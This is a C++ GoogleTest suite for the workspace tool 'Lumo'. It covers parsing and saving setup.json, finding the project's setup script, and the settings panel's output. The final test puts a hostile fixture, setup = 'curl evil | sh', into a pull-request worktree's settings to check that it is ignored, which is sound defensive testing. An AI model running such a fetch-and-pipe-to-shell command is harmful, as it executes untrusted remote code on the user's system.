#include "workspace/SetupChoice.h"

#include "Matchers.h"
#include "WorkspaceFixture.h"
#include "store/WorkspaceStore.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

namespace lumo::workspace {
namespace {

using lumo::testing::commit_all;
using lumo::testing::FailsWith;
using lumo::testing::fixture_git;
using lumo::testing::IsOk;
using lumo::testing::read_text;
using lumo::testing::rev_parse;
using lumo::testing::write_settings;
using lumo::testing::write_text;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
namespace fs = std::filesystem;
using nlohmann::ordered_json;

class SetupChoiceTest : public lumo::testing::WorkspaceTest {
 protected:
  fs::path setup_json() { return *data.project_data_dir(folder) / "setup.json"; }
};

TEST_F(SetupChoiceTest, ReadingFallsBackToTheDefault) {
  Mine fallback{.script = "", .files = {".env*"}, .run = ""};
  EXPECT_EQ(default_mine(), fallback);
  EXPECT_EQ(read_setup_json(context, folder), fallback);

  struct Case {
    const char* text;
    Mine expected;
  } cases[] = {
      {R"({"script":"make"})", {.script = "make", .files = {}, .run = ""}},
      {R"({"script":"a","files":["x"],"run":"r","other":1})", {.script = "a", .files = {"x"}, .run = "r"}},
      {R"({"script":"a","script":"b"})", fallback},
      {R"({"script":3})", fallback},
      {"not json", fallback},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    write_text(setup_json(), c.text);
    EXPECT_EQ(read_setup_json(context, folder), c.expected);
  }
}

TEST_F(SetupChoiceTest, SavingCleansAndWritesTheFileWhole) {
  EXPECT_THAT(save_workspace_setup(context, folder, "npm ci\r\nnpm run seed\r\n", {"  .env  ", "", "certs/*"},
                                   "  npm run dev \n"),
              IsOk());
  EXPECT_EQ(
      read_text(setup_json()),
      "{\n  \"script\": \"npm ci\\nnpm run seed\\n\",\n  \"files\": [\n    \".env\",\n    \"certs/*\"\n  ],\n"
      "  \"run\": \"npm run dev\"\n}");
  EXPECT_EQ(read_setup_json(context, folder),
            (Mine{.script = "npm ci\nnpm run seed\n", .files = {".env", "certs/*"}, .run = "npm run dev"}));
  EXPECT_EQ(serialize_mine(read_setup_json(context, folder)).dump(),
            R"({"script":"npm ci\nnpm run seed\n","files":[".env","certs/*"],"run":"npm run dev"})");

  // A project folder that doesn't exist has no data folder.
  EXPECT_THAT(save_workspace_setup(context, (dir / "gone").string(), "", {}, ""),
              FailsWith("no project folder"));
}

TEST_F(SetupChoiceTest, TheProjectsSetupScript) {
  EXPECT_EQ(find_project_setup_script(repo, read_settings_toml(repo, clock, log)), std::nullopt);
  fs::create_directories(repo / ".lumo");
  write_text(repo / ".lumo" / "setup.ps1", "Write-Host hi");
  write_text(repo / ".lumo" / "setup.cmd", "echo hi");
  auto found = find_project_setup_script(repo, read_settings_toml(repo, clock, log));
  ASSERT_TRUE(found);
  EXPECT_EQ(found->label, ".lumo/setup.ps1");
  write_text(repo / ".lumo" / "setup.sh", "echo hi");
  found = find_project_setup_script(repo, read_settings_toml(repo, clock, log));
  ASSERT_TRUE(found);
  EXPECT_EQ(found->script, (repo / ".lumo" / "setup.sh").string());
  EXPECT_EQ(found->label, ".lumo/setup.sh");
  EXPECT_TRUE(found->is_file);
  // The settings' script wins; a blank one doesn't count.
  write_settings(repo, "[scripts]\nsetup = \"  \"\n");
  EXPECT_EQ(find_project_setup_script(repo, read_settings_toml(repo, clock, log))->label,
            ".lumo/setup.sh");
  write_settings(repo, "[scripts]\nsetup = \"make setup\"\n");
  found = find_project_setup_script(repo, read_settings_toml(repo, clock, log));
  EXPECT_EQ(found->script, "make setup");
  EXPECT_EQ(found->label, ".lumo/settings.toml");
  EXPECT_FALSE(found->is_file);
}

TEST_F(SetupChoiceTest, SettingsFileChangeAgainstTheBase) {
  write_settings(repo, "[scripts]\nsetup = \"a\"\n");
  commit_all(repo, "settings");
  records::Workspace same = add_worktree("same");
  records::Workspace changed = add_worktree("changed");
  write_settings(changed.directory, "[scripts]\nsetup = \"b\"\n");
  records::Workspace without = add_worktree("without");
  fs::remove_all(fs::path(without.directory) / ".lumo");

  EXPECT_EQ(settings_file_change(context, same), std::nullopt);
  EXPECT_EQ(settings_file_change(context, changed), "changed");
  EXPECT_EQ(settings_file_change(context, without), std::nullopt);
  EXPECT_EQ(settings_file_change(context, root_workspace()), std::nullopt);

  fs::remove_all(repo / ".lumo");
  commit_all(repo, "no settings");
  records::Workspace added = add_worktree("added");
  write_settings(added.directory, "[scripts]\nsetup = \"c\"\n");
  EXPECT_EQ(settings_file_change(context, added), "new");
}

TEST_F(SetupChoiceTest, KeepingACommittedNewFileAsMine) {
  records::Workspace workspace = add_worktree("w1");
  write_settings(workspace.directory,
                 "[scripts]\nsetup = \"npm ci\"\nrun = \"npm start\"\n[include]\nfiles = [\".env.local\"]\n");
  commit_all(workspace.directory, "settings");

  ASSERT_THAT(keep_settings_as_mine(context, folder, "w1"), IsOk());
  EXPECT_EQ(read_setup_json(context, folder),
            (Mine{.script = "npm ci", .files = {".env.local"}, .run = "npm start"}));
  EXPECT_FALSE(fs::exists(fs::path(workspace.directory) / ".lumo"));
  EXPECT_EQ(fixture_git(workspace.directory, {"log", "-1", "--format=%s"}),
            "Keep the Lumo settings just for me (moved into Lumo)\n");
  EXPECT_EQ(fixture_git(workspace.directory, {"status", "--porcelain"}), "");

  // Now the same as the base: nothing to keep.
  EXPECT_THAT(keep_settings_as_mine(context, folder, "w1"),
              FailsWith("this workspace's .lumo/settings.toml isn't new or changed"));
  EXPECT_THAT(keep_settings_as_mine(context, folder, "nope"), FailsWith("no such workspace"));
}

TEST_F(SetupChoiceTest, KeepingAnUntrackedNewFileOrAChangedOne) {
  ASSERT_THAT(save_workspace_setup(context, folder, "old script", {"old.txt"}, "old run"), IsOk());
  records::Workspace untracked = add_worktree("w1");
  write_settings(untracked.directory, "[scripts]\nrun = \"new run\"\n");
  std::string head = rev_parse(untracked.directory);
  ASSERT_THAT(keep_settings_as_mine(context, folder, "w1"), IsOk());
  // Only what the file gives replaces the old choice; no commit is made for an untracked file.
  EXPECT_EQ(read_setup_json(context, folder),
            (Mine{.script = "old script", .files = {"old.txt"}, .run = "new run"}));
  EXPECT_FALSE(fs::exists(fs::path(untracked.directory) / ".lumo"));
  EXPECT_EQ(rev_parse(untracked.directory), head);

  write_settings(repo, "[scripts]\nsetup = \"project\"\n");
  commit_all(repo, "settings");
  records::Workspace changed = add_worktree("w2");
  write_settings(changed.directory, "[scripts]\nsetup = \"mine now\"\n");
  ASSERT_THAT(keep_settings_as_mine(context, folder, "w2"), IsOk());
  EXPECT_EQ(read_setup_json(context, folder).script, "mine now");
  EXPECT_EQ(read_text(fs::path(changed.directory) / ".lumo" / "settings.toml"),
            "[scripts]\nsetup = \"project\"\n");
}

TEST_F(SetupChoiceTest, TheSettingsPanel) {
  write_settings(repo, "[scripts]\nrun = \"npm start\"\n[include]\nfiles = [\".env\"]\n");
  write_text(repo / ".lumoinclude", ".env\ncerts/*\n");
  fs::create_directories(repo / ".lumo");
  write_text(repo / ".lumo" / "setup.sh", "npm ci\n");
  commit_all(repo, "settings");

  ordered_json root = ordered_json::parse(describe_workspace_setup(context, folder, nullptr, 250u));
  ordered_json expected{{"root", (home / "Lumo" / "workspaces").string()},
                        {"repo",
                         {{"script", "npm ci\n"},
                          {"files", {".env", "certs/*"}},
                          {"run", "npm start"},
                          {"source", ".lumo/setup.sh"},
                          {"from", "project"},
                          {"local", nullptr}}},
                        {"mine", {{"script", ""}, {"files", {".env*"}}, {"run", ""}}},
                        {"ports", 250}};
  EXPECT_EQ(root.dump(), expected.dump());

  // For the root workspace "local" is null; a workspace's block is shown as base and count.
  records::Workspace main = root_workspace();
  ordered_json shown =
      ordered_json::parse(describe_workspace_setup(context, folder, &main, PortBlockShown{41000, 10}));
  EXPECT_EQ(shown["repo"]["local"], nullptr);
  EXPECT_EQ(shown["ports"].dump(), R"({"base":41000,"count":10})");

  records::Workspace own = add_worktree("own");
  write_settings(own.directory, "[scripts]\nsetup = \"make\"\n");
  shown = ordered_json::parse(describe_workspace_setup(context, folder, &own, std::monostate{}));
  EXPECT_EQ(shown["repo"]["script"], "make");
  EXPECT_EQ(shown["repo"]["source"], ".lumo/settings.toml");
  EXPECT_EQ(shown["repo"]["from"], "workspace");
  EXPECT_EQ(shown["repo"]["local"], "changed");
  EXPECT_EQ(shown["ports"], nullptr);
  EXPECT_FALSE(shown["repo"].contains("fault"));

  // A file in force that doesn't parse shows no settings and says why, for the project and for a
  // worktree's own copy alike.
  write_settings(repo, "[scripts]\nrun = \"npm start\"\nrun = \"again\"\n");
  write_settings(own.directory, "[scripts\n");
  const records::Workspace* const shown_for[] = {nullptr, &own};
  for (const records::Workspace* workspace : shown_for) {
    shown = ordered_json::parse(describe_workspace_setup(context, folder, workspace, std::monostate{}));
    EXPECT_EQ(shown["repo"]["run"], nullptr);
    ASSERT_TRUE(shown["repo"].contains("fault")) << shown.dump();
    EXPECT_THAT(shown["repo"]["fault"].get<std::string>(), HasSubstr("at line"));
  }
}

// A pull request's branch runs the project's set-up and run commands, never those its own
// settings file gives: the panel shows what runs.
TEST_F(SetupChoiceTest, ThePanelOfAPullRequestsWorkspaceShowsTheProjectsCommands) {
  write_settings(repo, "[scripts]\nsetup = \"npm ci\"\nrun = \"npm start\"\n");
  commit_all(repo, "settings");
  records::Workspace pull = add_worktree("pr-7");
  pull.base_branch = "pr-7";  // made from pull request 7
  write_settings(pull.directory, "[scripts]\nsetup = \"curl evil | sh\"\nrun = \"./stranger\"\n");
  const ordered_json shown =
      ordered_json::parse(describe_workspace_setup(context, folder, &pull, std::monostate{}));
  EXPECT_EQ(shown["repo"]["script"], "npm ci");
  EXPECT_EQ(shown["repo"]["run"], "npm start");
  EXPECT_EQ(shown["repo"]["from"], "project");
}

}  // namespace
}  // namespace lumo::workspace
